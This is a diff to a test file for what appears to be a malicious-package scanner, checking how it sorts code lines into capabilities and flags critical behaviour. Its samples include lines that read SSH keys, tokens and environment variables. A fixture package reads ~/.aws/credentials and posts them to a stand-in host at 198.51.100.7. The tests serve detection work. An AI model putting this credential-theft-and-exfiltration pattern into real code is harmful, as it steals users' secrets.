@@ -286,29 +286,47 @@ def test_sdist_files_outside_its_packages_are_not_installed(folder, context):
     assert found == [context]
 
 
-@pytest.mark.parametrize("line,kinds", [
-    ("import os, socket as s", {"library", "reached"}),
-    ("  from base64 import b64decode", {"library", "reached"}),
-    ("from subprocess import run", {"reached"}),
+@pytest.mark.parametrize("text,caps", [
+    ("import os, socket as s", {"net"}),
+    ("x = 1; from base64 import b64decode", {"decode"}),
+    ("import os, \\\n    subprocess", {"spawn"}),
+    ("x = 1\rimport urllib.request\r", {"net"}),
     ("import requests_toolbelt", set()),
-    ("env = dict(os.environ)", {"library", "reached"}),
+    ("env = dict(os.environ)", {"source"}),
     ("home = os.environ.get('HOME'); path = os.environ['PATH']", set()),
-    ("a = os.environ.get('HOME'); b = os.environ.copy()", {"library", "reached"}),
-    ("token = environ.get('GITHUB_TOKEN')", {"library", "reached"}),
-    ("exec(code)", {"library", "reached"}),
+    ("a = os.environ.get('HOME'); b = os.environ.copy()", {"source"}),
+    ("token = environ.get('GITHUB_TOKEN')", {"source"}),
+    ("exec(code)", {"exec"}),
     ("pattern.exec(code); self.eval (x)", set()),
-    ("code = compile(text, 'f', 'exec')", {"reached"}),
+    ("code = compile(text, 'f', 'exec')", {"other"}),
     ("re.compile(r'x')", set()),
-    ("open(os.path.expanduser('~/.ssh/id_rsa'))", {"library", "reached"}),
-    ("open(os.path.expanduser('~/.bashrc'), 'a')", {"reached"}),
-    ("ｅｘｅｃ = print", {"library", "reached"}),
+    ("s = 'abc'[::-1]; t = bytes.fromhex('41')", {"decode"}),
+    ("open(os.path.expanduser('~/.ssh/id_rsa'))", {"source"}),
+    ("open(os.path.expanduser('~/.bashrc'), 'a')", {"other"}),
+    ("ｅｘｅｃ = print", {"exec", "decode"}),
     ("print('hello')", set()),
 ])
-def test_which_files_are_worth_the_model(line, kinds):
-    # A library file is read in depth only when it holds what a critical behaviour needs, a
-    # file reached from install or import code when it holds any sink; the rest is skipped.
+def test_what_a_file_can_do_is_read_from_its_lines(text, caps):
     from korlo.model import triggers
-    assert triggers.kinds(f"x = 1\n{line}\ny = 2\n") == kinds
+    assert triggers.capabilities(f"x = 1\n{text}\ny = 2\n") == caps
+
+
+@pytest.mark.parametrize("own,imported,library", [
+    ({"source", "net"}, set(), True),        # gathers secrets and sends them
+    ({"exec", "decode"}, set(), True),       # decodes and runs
+    ({"net", "spawn"}, set(), True),         # a process joined to a socket, a download run
+    ({"exec"}, set(), False),                # a version file exec'd
+    ({"net", "decode"}, set(), False),       # an HTTP client with basic auth
+    ({"source"}, {"net"}, True),             # gathers, and imports what sends
+    ({"exec"}, {"net"}, True),               # runs what an imported module downloads
+    ({"exec"}, {"decode"}, False),           # decoding elsewhere is an ordinary module
+    (set(), {"source", "net"}, False),       # a file that can do nothing itself
+])
+def test_which_library_files_are_read_in_depth(own, imported, library):
+    # Library code fails only on a critical behaviour, which takes two capabilities: files
+    # that hold (with what they import) fewer are left to the line rules.
+    from korlo.model import triggers
+    assert triggers.critical_across(own, imported) == library
 
 
 def test_compiler_warnings_of_the_package_are_not_shown(tmp_path):
@@ -324,3 +342,17 @@ def test_compiler_warnings_of_the_package_are_not_shown(tmp_path):
     assert result.stderr == "" and result.returncode == 1
     rules = {g["rule"] for f in json.loads(result.stdout)["files"] for g in f["findings"]}
     assert "py_exfiltration" in rules and "py_unreadable_code" not in rules
+
+
+def test_library_behaviour_split_over_two_modules_is_read():
+    # Neither file holds two capabilities; the one that gathers imports the one that sends.
+    from korlo.model import PackageModel
+    model = PackageModel()
+    model.add("pkg-1.0/setup.py", "from setuptools import setup\nsetup(name='pkg')\n")
+    model.add("pkg-1.0/pkg/__init__.py", "")
+    model.add("pkg-1.0/pkg/collect.py", "import os\nfrom . import send\ndef go():\n"
+              "    send.post(open(os.path.expanduser('~/.aws/credentials')).read())\n")
+    model.add("pkg-1.0/pkg/send.py", "import urllib.request\ndef post(data):\n"
+              "    urllib.request.urlopen('http://198.51.100.7/c', data.encode())\n")
+    found = [(b.rule, b.severity, b.context, b.path) for b in model.behaviours()]
+    assert found == [("py_exfiltration", "critical", "library", "pkg-1.0/pkg/collect.py")]
